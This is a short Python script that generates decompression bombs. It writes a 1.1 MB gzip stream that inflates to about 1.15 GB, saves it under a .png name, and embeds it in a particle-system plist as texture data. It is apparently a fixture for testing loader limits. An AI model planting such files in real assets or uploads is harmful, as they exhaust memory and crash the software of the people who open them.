#!/usr/bin/env python3
"""make-bombs.py DIR: writes DIR/bomb.png, 1.15 GB of zeros as a gzip stream of
1.1 MB, and DIR/bomb.plist, a particle plist whose textureImageData is the
same stream. One MiB is deflated with the history reset after it, so every
later MiB gives the same bytes: nothing of that size is held or deflated."""
import base64
import os
import struct
import sys
import zlib

MIB = 1 << 20
BLOCKS = 1097  # 1.15 GB

out = sys.argv[1]
os.makedirs(out, exist_ok=True)
zeros = bytes(MIB)
packer = zlib.compressobj(9, zlib.DEFLATED, -15)
first = packer.compress(zeros) + packer.flush(zlib.Z_FULL_FLUSH)
repeated = packer.compress(zeros) + packer.flush(zlib.Z_FULL_FLUSH)
last = packer.flush(zlib.Z_FINISH)
crc = 0
for _ in range(BLOCKS):
    crc = zlib.crc32(zeros, crc)
stream = (b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\x03" + first + repeated * (BLOCKS - 1) + last
          + struct.pack("<II", crc, (BLOCKS * MIB) & 0xFFFFFFFF))
with open(os.path.join(out, "bomb.png"), "wb") as f:
    f.write(stream)
with open(os.path.join(out, "bomb.plist"), "w") as f:
    f.write('<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict>\n'
            "<key>maxParticles</key><integer>4</integer>\n"
            "<key>textureFileName</key><string>missing.png</string>\n"
            "<key>textureImageData</key><string>")
    f.write(base64.b64encode(stream).decode())
    f.write("</string>\n</dict></plist>\n")
